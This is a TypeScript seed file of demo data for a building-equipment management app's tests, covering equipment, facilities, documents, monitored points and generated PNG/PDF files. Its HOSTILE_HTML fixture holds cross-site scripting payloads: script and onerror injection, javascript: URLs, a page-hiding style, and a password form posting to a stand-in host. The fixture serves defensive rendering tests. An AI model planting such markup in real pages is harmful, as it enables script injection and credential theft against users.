// Demo data of the building equipment: the registers' filter options and the
// department tree, equipment and facilities across them, each equipment's
// history of the four kinds, linked parts and documents (HTML, pictures,
// files), spaces, assets, monitored values and the VR address. Made per
// back-end, so one test's data never leaks into another.

import { makePng } from './seed';
import { DEPARTMENTS } from './seedWorkOrders';
import { perBackend } from './perBackend';

export const EQUIPMENT_CATEGORIES = [
  { id: 1, category_name: '空调系统' },
  { id: 2, category_name: '给排水' },
  { id: 3, category_name: '电梯' },
  { id: 4, category_name: '消防设备' },
];
export const IMPORTANCE = [
  { id: 1, name: '重要' },
  { id: 2, name: '一般' },
  { id: 3, name: '次要' },
];
export const STATUS_TEXTS = ['运行', '停机', '维修中'];
export const POSITIONS = ['A座', 'B座', '地下车库'];
export const FLOORS = ['B1', '1F', '2F', '3F'];

/** The department tree the work orders use too. */
export const DEPARTMENT_TREE = DEPARTMENTS;

export function departmentName(id: number): string {
  for (const d of DEPARTMENT_TREE) {
    if (d.id === id) return d.department_name;
    for (const s of d.sub) if (s.id === id) return s.department_name;
  }
  return '';
}

export interface SeedEquipment {
  id: number;
  sid: string;
  name: string;
  category_id: number;
  importance_id: number;
  /** Top-level department. */
  department_id: number;
  /** Sub-department; 0 when the equipment belongs to the top level alone. */
  sdepartment_id: number;
  /** Position in STATUS_TEXTS, from 1. */
  status: number;
  position: string;
  floor: string;
  location: string;
  model: string;
  pic: string;
  charge_user_name: string;
  company: string;
  start_time: string;
  /** Monitoring code, when the monitoring system knows it. */
  equsid: string;
}

export interface SeedFacility {
  id: number;
  sid: string;
  name: string;
  department_id: number;
  sdepartment_id: number;
  pic: string;
  location: string;
  memo: string;
}

export interface SeedDocument {
  id: number;
  equipment_id: number;
  /** Category 1 to 6. */
  type: number;
  name: string;
  data_type: number;
  data_url: string[];
  content: string;
}

export interface SeedMonitored {
  name: string;
  position: string;
  equ_sid: string;
  cate_id: number;
}

export const EQUIPMENT_PICTURE_KEYS = ['images/equipment/eq1.png', 'images/equipment/eq2.png', 'images/equipment/eq3.png'] as const;
export const DOCUMENT_PICTURE_KEYS = ['images/docs/drawing1.png', 'images/docs/drawing2.png'] as const;
export const SPACE_PICTURE_KEY = 'images/space/floor1.png';
/** A real PDF in the object store, and a key the store does not hold (its download answers 404). */
export const DOCUMENT_PDF_KEY = 'files/docs/manual-chiller.pdf';
export const MISSING_FILE_KEY = 'files/docs/removed-manual.pdf';
export const PART_PICTURE_KEY = 'images/equipment/part1.png';

/** Markup that must never run or restyle the app once drawn. */
export const HOSTILE_HTML =
  '<h3>冷水机组操作规程</h3><p>开机前检查<b>冷却水</b>与<i>冷冻水</i>阀门。</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="" onerror="window.__pwned = \'onerror\'">' +
  '<a href="javascript:window.__pwned=\'link\'" data-test="doc-link">点此查看</a>' +
  '<style>body{display:none}</style>' +
  '<iframe src="javascript:parent.__pwned=\'frame\'"></iframe>' +
  '<form action="https://evil.invalid/"><input name="pwd"></form>' +
  '<p style="position:fixed;inset:0">停机后关闭电源。</p>';

/** A one-page PDF with a line of text, made as bytes. */
export function makePdf(text: string): Buffer {
  const stream = `BT /F1 18 Tf 40 760 Td (${text.replace(/[()\\]/g, '')}) Tj ET`;
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R >>',
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
  ];
  let out = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((o, i) => {
    offsets.push(out.length);
    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const off of offsets) out += `${String(off).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, 'latin1');
}

/** Every object the equipment screens show or download. */
export function equipmentObjects(): [string, string, Buffer][] {
  const png = (key: string, a: [number, number, number], b: [number, number, number]): [string, string, Buffer] => [key, 'image/png', makePng(48, 32, a, b)];
  return [
    png(EQUIPMENT_PICTURE_KEYS[0], [40, 110, 200], [120, 180, 240]),
    png(EQUIPMENT_PICTURE_KEYS[1], [30, 150, 110], [120, 210, 170]),
    png(EQUIPMENT_PICTURE_KEYS[2], [200, 120, 40], [240, 190, 110]),
    png(DOCUMENT_PICTURE_KEYS[0], [90, 90, 90], [200, 200, 200]),
    png(DOCUMENT_PICTURE_KEYS[1], [60, 60, 140], [170, 170, 230]),
    png(SPACE_PICTURE_KEY, [150, 60, 60], [230, 160, 160]),
    png(PART_PICTURE_KEY, [80, 80, 160], [180, 180, 240]),
    [DOCUMENT_PDF_KEY, 'application/pdf', makePdf('Chiller manual')],
  ];
}

const NAMES = ['冷水机组', '冷却塔', '新风机组', '给水泵', '排污泵', '客梯', '货梯', '消防水泵', '喷淋泵', '排烟风机', '风机盘管', '热水锅炉'];
const CATEGORY_OF = [1, 1, 1, 2, 2, 3, 3, 4, 4, 4, 1, 2];
// [department, sub-department or 0], by the names' positions.
const DEPT_OF: [number, number][] = [
  [21, 33],
  [21, 33],
  [21, 33],
  [21, 31],
  [21, 31],
  [21, 32],
  [21, 32],
  [22, 35],
  [22, 35],
  [22, 36],
  [24, 0],
  [27, 0],
];

function seedEquipment(): SeedEquipment[] {
  const out: SeedEquipment[] = [];
  for (let i = 0; i < 24; i++) {
    const k = i % NAMES.length;
    const [dept, sub] = DEPT_OF[k];
    out.push({
      id: i + 1,
      sid: `SB-${String(i + 1).padStart(4, '0')}`,
      name: `${NAMES[k]}${i >= NAMES.length ? ' 2号' : ' 1号'}`,
      // The twelfth has no category: its row shows no category tag.
      category_id: i === 11 ? 0 : CATEGORY_OF[k],
      importance_id: (i % 3) + 1,
      department_id: dept,
      sdepartment_id: sub,
      status: (i % STATUS_TEXTS.length) + 1,
      position: POSITIONS[i % POSITIONS.length],
      floor: FLOORS[i % FLOORS.length],
      location: `${i + 1}号机房`,
      model: `MX-${100 + i * 5}`,
      pic: i % 4 === 3 ? '' : EQUIPMENT_PICTURE_KEYS[i % EQUIPMENT_PICTURE_KEYS.length],
      charge_user_name: ['张伟', '李娜', '王强'][i % 3],
      company: ['开利空调', '格兰富水泵', '奥的斯电梯', '海湾消防'][CATEGORY_OF[k] - 1],
      start_time: `20${18 + (i % 6)}-0${(i % 9) + 1}-15`,
      equsid: i < 6 ? `EQU${String(i + 1).padStart(3, '0')}` : '',
    });
  }
  return out;
}

function seedFacilities(): SeedFacility[] {
  const names = ['大堂旋转门', '地下车库道闸', '屋顶水箱', '公共卫生间', '消防通道门', '停车场照明', '外墙幕墙', '电动卷帘门', '景观喷泉', '垃圾房', '自行车棚', '快递柜'];
  return names.map((name, i) => {
    const [dept, sub] = DEPT_OF[i];
    return {
      id: 100 + i + 1,
      sid: `SS-${String(i + 1).padStart(4, '0')}`,
      name,
      department_id: dept,
      sdepartment_id: sub,
      pic: i % 3 === 2 ? '' : EQUIPMENT_PICTURE_KEYS[(i + 1) % EQUIPMENT_PICTURE_KEYS.length],
      location: `${POSITIONS[i % POSITIONS.length]} ${FLOORS[i % FLOORS.length]}`,
      memo: `${name}，每月检查一次。`,
    };
  });
}

function seedDocuments(): SeedDocument[] {
  const docs: SeedDocument[] = [];
  let id = 500;
  const add = (equipment_id: number, type: number, name: string, data_type: number, data_url: string[] = [], content = '') =>
    docs.push({ id: ++id, equipment_id, type, name, data_type, data_url, content });
  // Equipment 1, category 2 (列表文件): a page and more, of every data type.
  add(1, 2, '冷水机组操作规程', 1, [], HOSTILE_HTML);
  add(1, 2, '机组接线图', 2, [...DOCUMENT_PICTURE_KEYS]);
  add(1, 2, '冷水机组说明书', 3, [DOCUMENT_PDF_KEY, MISSING_FILE_KEY]);
  add(1, 2, '旧版资料（格式不明）', 4);
  for (let i = 1; i <= 8; i++) add(1, 2, `运行记录表 ${i}`, 1, [], `<p>第 ${i} 期运行记录。</p>`);
  // Other categories of equipment 1.
  add(1, 1, '机房平面图', 2, [DOCUMENT_PICTURE_KEYS[0]]);
  add(1, 3, '开机操作程序', 1, [], '<ol><li>检查电源</li><li>启动冷却泵</li><li>启动主机</li></ol>');
  add(1, 4, '厂商维护手册', 3, [DOCUMENT_PDF_KEY]);
  add(1, 5, '年度运行周期表', 1, [], '<table><tr><td>一月</td><td>保养</td></tr></table>');
  add(1, 6, '技术参数', 3, []);
  // A document of another equipment.
  add(2, 2, '冷却塔说明书', 3, [DOCUMENT_PDF_KEY]);
  return docs;
}

function seedMonitored(): SeedMonitored[] {
  const out: SeedMonitored[] = [];
  for (let i = 1; i <= 12; i++) out.push({ name: `配电柜 ${i}`, position: `B1 配电室 ${i}`, equ_sid: `PD${String(i).padStart(3, '0')}`, cate_id: 1 });
  for (let i = 1; i <= 6; i++) out.push({ name: NAMES[i - 1], position: `${FLOORS[i % FLOORS.length]} 机房`, equ_sid: `EQU${String(i).padStart(3, '0')}`, cate_id: 2 });
  return out;
}

export const MONITOR_CATEGORIES = [
  { id: 1, category_name: '配电' },
  { id: 2, category_name: '暖通' },
  { id: 3, category_name: '给排水' },
];

export interface EquipmentSeed {
  equipment: SeedEquipment[];
  facilities: SeedFacility[];
  documents: SeedDocument[];
  monitored: SeedMonitored[];
}

/** The equipment data of one back-end (keyed by its core), made on first use. */
export const equipmentOf = perBackend(
  (): EquipmentSeed => ({ equipment: seedEquipment(), facilities: seedFacilities(), documents: seedDocuments(), monitored: seedMonitored() }),
);
